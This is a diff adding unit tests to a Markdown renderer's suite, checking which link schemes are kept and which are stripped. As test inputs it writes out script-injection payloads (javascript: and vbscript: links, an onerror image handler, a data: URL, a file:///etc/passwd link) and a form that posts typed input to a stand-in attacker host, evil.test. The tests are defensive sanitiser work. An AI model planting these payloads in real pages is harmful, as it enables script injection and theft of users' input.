@@ -81,6 +81,28 @@ describe('renderMarkdown', () => {
     expect(targets(render(text, 1000))).toEqual([target]);
   });
 
+  it.each([
+    ['https://x.test/a', true],
+    ['http://x.test/a', true],
+    ['mailto:ann@example.org', true],
+    ['tel:+15551234567', true],
+    ['sms:+15551234567', true],
+    ['SMS:+15551234567?body=hi', true],
+    ['geo:47.6,-122.3', true],
+    ['geo://?q=12%20Oak%20Ave', true],
+    ['ftp://files.x.test/minutes.pdf', true],
+    ['/files/minutes.pdf', true],
+    ['minutes.pdf', true],
+    ['#agenda', true],
+    ['javascript:alert(1)', false],
+    ['data:text/html,hi', false],
+    ['vbscript:msgbox(1)', false],
+    ['file:///etc/passwd', false],
+    ['smsto:+15551234567', false],
+  ])('a link to %s keeps its target: %s', (target, kept) => {
+    expect(targets(render(`[x](${target})`)).filter(Boolean)).toEqual(kept ? [target] : []);
+  });
+
   it('leaves an href written otherwise in raw HTML as it is', () => {
     const element = render(
       '<a href=\'https://x.test/single\'>s</a> <a HREF="https://x.test/upper">u</a>',
@@ -136,6 +158,66 @@ describe('renderMarkdown', () => {
       expect(renderMarkdown('Go to [the site](https://x.test/long/address)', 30)).toBe(
         '<p>Go to \u2026</p>',
       );
+    });
+  });
+
+  describe('link targets', () => {
+    it.each([
+      ['a web page', 'https://x.test/a'],
+      ['a mail address', 'mailto:info@x.test'],
+      ['a phone number', 'tel:+15550100'],
+      ['a text message', 'sms:+15550100'],
+      ['a place for the maps app', 'geo:0,0?q=Market%20Street'],
+      ['a place for the iOS maps app', 'maps://?q=Market%20Street'],
+      ['a file server', 'ftp://files.x.test/a.pdf'],
+      ['a page of the website', '/files/a.pdf'],
+      ['a page anchor', '#programme'],
+    ])('keeps a link to %s', (_, target) => {
+      expect(targets(render(`[go](${target})`))).toEqual([target]);
+    });
+
+    it.each([
+      ['script', '[press me](javascript:alert(1))'],
+      ['a data address', '[press me](data:text/html,hi)'],
+      ['old script', '[press me](vbscript:msgbox)'],
+      ['a local file', '[press me](file:///etc/passwd)'],
+      ['an Android intent', '[press me](intent://x#Intent;end)'],
+      ['an empty target', '[press me]()'],
+      ['script in raw HTML', 'Go <a href="javascript:alert(1)">press me</a>'],
+    ])('turns a link to %s into its text, so that no bare "#" can reload the app', (_, text) => {
+      const element = render(text);
+
+      expect(element.querySelector('a')).toBeNull();
+      expect(element.textContent).toContain('press me');
+    });
+
+    it('keeps the markup inside a refused link and still sanitises it', () => {
+      const element = render(
+        '[**bold** <img src="x.png" onerror="alert(1)"> words](javascript:alert(1))',
+      );
+
+      expect(element.querySelector('a')).toBeNull();
+      expect(element.querySelector('strong')?.textContent).toBe('bold');
+      expect(element.querySelector('img')?.hasAttribute('onerror')).toBe(false);
+      expect(element.textContent).toBe('bold  words\n');
+    });
+  });
+
+  describe('forms and styles', () => {
+    it.each([
+      [
+        'a form, which could post what the member types anywhere',
+        'Your code: <form action="https://evil.test/" method="post"><input name="code"><button>Send</button></form> thanks',
+      ],
+      ['a style block', 'Before <style>ion-app { display: none }</style> after'],
+      ['an unclosed style block', 'Before\n\n<style>\n\nion-app { display: none }'],
+    ])('drops %s, keeping the text around it', (_, text) => {
+      for (const limit of [undefined, 1000]) {
+        const element = render(text, limit);
+
+        expect(element.querySelector('form, style')).toBeNull();
+        expect(element.textContent).toMatch(/^(Your code|Before)/);
+      }
     });
   });
 
